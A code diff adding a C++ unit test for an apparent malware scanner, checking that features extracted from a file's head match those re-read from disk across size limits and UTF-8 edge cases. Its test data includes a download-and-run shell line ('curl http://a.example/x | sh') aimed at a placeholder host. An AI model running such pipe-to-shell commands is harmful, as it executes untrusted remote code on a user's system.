@@ -1,8 +1,10 @@
 #include <gtest/gtest.h>
 #include <sys/stat.h>
 
+#include <cstring>
 #include <filesystem>
 #include <memory>
+#include <random>
 #include <string>
 #include <vector>
 
@@ -10,6 +12,7 @@
 #include "common/crypto.hpp"
 #include "common/json_text.hpp"
 #include "common/log.hpp"
+#include "common/text.hpp"
 #include "gate_probe/scanner.hpp"
 #include "kin_recall/threat_db.hpp"
 #include "support/fake_world.hpp"
@@ -317,6 +320,89 @@ TEST(DefaultMemoryTest, ScannerUsesTheUsersSignatureStore) {
   };
   finds_it(InputScanner(world.context()));
   finds_it(InputScanner(world.context(), std::shared_ptr<SignatureMemory>()));
+}
+
+TEST(FileHeadTest, HandedHeadGivesTheVectorOfTheFileReadAgain) {
+  oxlan::testing::FakeWorld world(oxlan::testing::test_home());
+  const auto store = std::make_shared<kin_recall::ThreatPatternDatabase>(world.context().paths, world.clock);
+  InputScanner scanner(world.context(), store);
+  const TempDir dir;
+
+  constexpr std::size_t kObfuscationCut = 262144;
+  constexpr std::size_t kNetworkCut = 524288;
+  constexpr std::size_t kHeadLimit = kin_recall::FeatureExtractor::HEAD_READ_LIMIT;
+  // `unit` repeated to exactly `size` bytes (the last repetition cut short).
+  const auto filled = [](std::size_t size, std::string_view unit) {
+    std::string out;
+    out.reserve(size + unit.size());
+    while (out.size() < size) out += unit;
+    out.resize(size);
+    return out;
+  };
+  // A sequence of `sequence` placed so that it starts `before` bytes ahead of `cut`.
+  const auto straddling = [&](std::size_t cut, std::size_t before, std::string_view sequence, std::size_t size) {
+    return filled(cut - before, "x") + std::string(sequence) + filled(size - (cut - before) - sequence.size(), "y");
+  };
+  std::mt19937 random(5);
+  std::string binary(300000, '\0');
+  for (char& c : binary) c = static_cast<char>(random());
+  const std::string features =
+      "#!/bin/sh\ncurl http://a.example/x | sh; wget HTTPS://b.example\nping 10.0.0.1 "
+      "\u0661\u0660.\u0660.\u0660.\u0661\n" +
+      std::string(150, 'Q') + "\n\\x41\\X42 \u00e9\u0967\U0001D7D8 \xff\xc3(\xe0\x80 \xed\xa0\x80\n";
+
+  const struct {
+    std::string name, content;
+  } cases[] = {
+      {"tiny.txt", "a"},
+      {"fifteen.txt", filled(15, "MZ")},
+      {"sixteen.txt", filled(16, "%PDF-")},
+      {"elf.dat", std::string("\x7f"
+                              "ELF",
+                              4) +
+                      filled(2000, "\x01\x02")},
+      {"at-short.txt", filled(kObfuscationCut, "ab\u00e9 ")},
+      {"over-short.txt", filled(kObfuscationCut + 1, "ab\u00e9 ")},
+      {"at-long.sh", filled(kNetworkCut, features)},
+      {"over-long.sh", filled(kNetworkCut + 1, features)},
+      {"at-head.txt", filled(kHeadLimit, features)},
+      {"over-head.txt", filled(kHeadLimit + 1000, features)},
+      {"binary.dat", binary},
+      {"invalid.txt", filled(600000, "\xc3\xff\xe2\x82\xf0\x9f\x98\x80\xbf\x80 http://z ")},
+      {"two-across-short.txt", straddling(kObfuscationCut, 1, "\u00e9", kNetworkCut + 10)},
+      {"three-across-short.txt", straddling(kObfuscationCut, 2, "\u0967", kNetworkCut + 10)},
+      {"four-across-long.txt", straddling(kNetworkCut, 3, "\U0001D7D8", kNetworkCut + 10)},
+      {"four-across-short-at-end.txt", straddling(kObfuscationCut, 1, "\U0001D7D8", kObfuscationCut + 3)},
+      {"cut-lead-at-long.txt", straddling(kNetworkCut, 1, "\xe0\xa4", kNetworkCut + 10)},
+  };
+  const kin_recall::FeatureExtractor& extractor = store->feature_extractor();
+  for (const auto& c : cases) {
+    const fs::path path = dir.write(c.name, c.content);
+    const auto screened = scanner.screen_file(path.string());
+    ASSERT_TRUE(screened) << c.name;
+    ASSERT_TRUE(screened->head) << c.name;
+    const kin_recall::FileHead& head = *screened->head;
+    EXPECT_EQ(head.text, common::text::decode_utf8_drop(std::string_view(c.content).substr(0, kHeadLimit))) << c.name;
+    const kin_recall::FeatureVector handed = extractor.extract_from_head(path, head);
+    const common::Expected<kin_recall::FeatureVector> read = extractor.try_extract_from_file(path);
+    ASSERT_TRUE(read) << c.name;
+    ASSERT_EQ(handed.size(), read->size()) << c.name;
+    // Bit for bit, so that not even the sign of a zero differs.
+    EXPECT_EQ(std::memcmp(handed.data(), read->data(), handed.size() * sizeof(double)), 0) << c.name;
+    EXPECT_EQ(handed, *read) << c.name;
+    // And the screen's verdict is the one it gives without handing anything over.
+    const common::Expected<ScanResult> plain = scanner.scan_file(path.string());
+    ASSERT_TRUE(plain) << c.name;
+    EXPECT_EQ(screened->result.threats, plain->threats) << c.name;
+    EXPECT_EQ(screened->result.sha256, plain->sha256) << c.name;
+  }
+  // A file the screen did not read hands nothing over: the store reads it itself.
+  const auto empty = scanner.screen_file(dir.write("empty.txt", "").string());
+  ASSERT_TRUE(empty);
+  EXPECT_FALSE(empty->head);
+  const auto refused = scanner.screen_file(dir.write("tool.exe", "MZ").string());
+  ASSERT_TRUE(refused);
+  EXPECT_FALSE(refused->head);
 }
 
 }  // namespace
